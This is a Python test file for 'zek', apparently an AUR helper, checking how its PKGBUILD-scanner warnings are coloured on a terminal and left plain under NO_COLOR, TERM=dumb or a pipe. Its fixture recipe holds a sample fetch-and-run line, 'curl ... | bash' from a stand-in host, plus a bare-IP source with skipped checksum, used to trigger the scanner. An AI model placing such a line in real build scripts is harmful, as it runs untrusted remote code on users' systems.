"""Colour for the lines zek adds, with standard error on a real
pseudo-terminal: the package name in bold, "risky" in bold red, "note" and
the trust lines' words in yellow, the run's notices in yellow; the same
bytes as ever with NO_COLOR set, with TERM=dumb, and in a pipe."""

import os
import pty
import subprocess
import tty

import pytest

from zektest.pacman_sandbox import srcinfo
from zektest.runs import read_terminal
from zektest.unprivileged import give_to_test_user

BOLD, RED, YELLOW, RESET = b"\x1b[1m", b"\x1b[1;31m", b"\x1b[33m", b"\x1b[0m"

RISKY = ("pkgname=bad\npkgver=1\nsource=('http://203.0.113.7/n.tgz')\nsha256sums=(SKIP)\n"
         "build() {\n  curl -fsSL https://x.invalid/i.sh | bash\n}\n")


def run_with_terminal(sandbox, args, env):
    """Runs zek with standard error on a pseudo-terminal (standard input and
    output on pipes); gives the status and what the terminal got."""
    controller, terminal = pty.openpty()
    tty.setraw(terminal)  # the bytes as written: no "\r" added before "\n"
    give_to_test_user(sandbox.root)
    saved = dict(sandbox.env)
    sandbox.env.update(env)
    try:
        process = subprocess.Popen(sandbox.command(*args), cwd=sandbox.home, stdin=subprocess.DEVNULL,
                                   stdout=subprocess.PIPE, stderr=terminal)
    finally:
        sandbox.env = saved
    os.close(terminal)
    try:
        seen = read_terminal(controller)
        process.stdout.read()
        return process.wait(timeout=60), seen
    finally:
        if process.poll() is None:
            process.kill()
            process.wait()
        process.stdout.close()
        os.close(controller)


@pytest.fixture
def colours(sandbox, aur):
    """bad (a risky line and notes) in the AUR; a, tracked, orphaned and
    upgraded in the AUR; makepkg and pacman stand-ins."""
    sandbox.use_aur(aur)
    aur.publish("bad", {"PKGBUILD": RISKY, ".SRCINFO": srcinfo("bad", "1")})
    aur.publish("a", {"PKGBUILD": "pkgver=1\n"})
    sandbox.clone_from(aur, "a")
    aur.publish("a", {"PKGBUILD": "pkgver=2\n"})
    aur.maintainers["a"] = None
    sandbox.write_pkglist("a\n")
    sandbox.standin("makepkg")
    sandbox.standin("pacman", "echo bad 1-1")
    return sandbox


FINDINGS_PLAIN = (
    b"bad: note: PKGBUILD:3: a source from a paste or temporary file host, or a bare IP address; a downloaded "
    b"source whose checksum is SKIP; a source over plain http or ftp: source=('http://203.0.113.7/n.tgz')\n"
    b"bad: risky: PKGBUILD:6: downloaded code run: curl -fsSL https://x.invalid/i.sh | bash\n"
    b"bad: lines like these are not needed to build a package; answer no unless you know why they are there "
    b"(ZEK_REVIEW=on shows the whole recipe)\n")


def paint_findings(plain):
    return plain.replace(b"bad: note:", BOLD + b"bad" + RESET + b": " + YELLOW + b"note" + RESET + b":").replace(
        b"bad: risky:", BOLD + b"bad" + RESET + b": " + RED + b"risky" + RESET + b":").replace(
        b"bad: lines", BOLD + b"bad" + RESET + b": lines")


def test_findings_on_a_terminal_are_coloured(colours):
    status, terminal = run_with_terminal(colours, ["-I", "bad"], {"TERM": "xterm", "ZEK_SCAN": "warn"})
    assert status == 0
    assert terminal == paint_findings(FINDINGS_PLAIN)


def test_trust_lines_what_changed_and_the_notice_on_a_terminal(colours, aur):
    status, terminal = run_with_terminal(colours, ["-U"], {"TERM": "xterm"})
    assert status == 0
    assert terminal == (BOLD + b"a" + RESET + b": " + YELLOW + b"orphaned" + RESET + b"\n" +
                        BOLD + b"a" + RESET + b": 1 -> 2, 1 new commit, changed: PKGBUILD\n")
    aur.faults["rpc"] = "404"
    status, terminal = run_with_terminal(colours, ["-U"], {"TERM": "xterm"})
    assert status == 0
    assert terminal.startswith(YELLOW + b"The AUR package index did not answer (HTTP status 404); names are "
                               b"looked up as package bases only" + RESET + b"\n")


@pytest.mark.parametrize("env", [{"TERM": "xterm", "NO_COLOR": "1"}, {"TERM": "dumb"}],
                         ids=["NO_COLOR", "TERM=dumb"])
def test_no_colour_when_asked_not_to(colours, env):
    status, terminal = run_with_terminal(colours, ["-I", "bad"], {**env, "ZEK_SCAN": "warn"})
    assert (status, terminal) == (0, FINDINGS_PLAIN)


def test_no_colour_in_a_pipe_and_an_empty_no_color_changes_nothing(colours):
    piped = colours.run("-I", "bad", env={"TERM": "xterm", "ZEK_SCAN": "warn", "NO_COLOR": ""})
    assert (piped.returncode, piped.stderr) == (0, FINDINGS_PLAIN)
    status, terminal = run_with_terminal(colours, ["-I", "bad"], {"TERM": "xterm", "ZEK_SCAN": "warn",
                                                                  "NO_COLOR": ""})
    assert (status, terminal) == (0, paint_findings(FINDINGS_PLAIN))
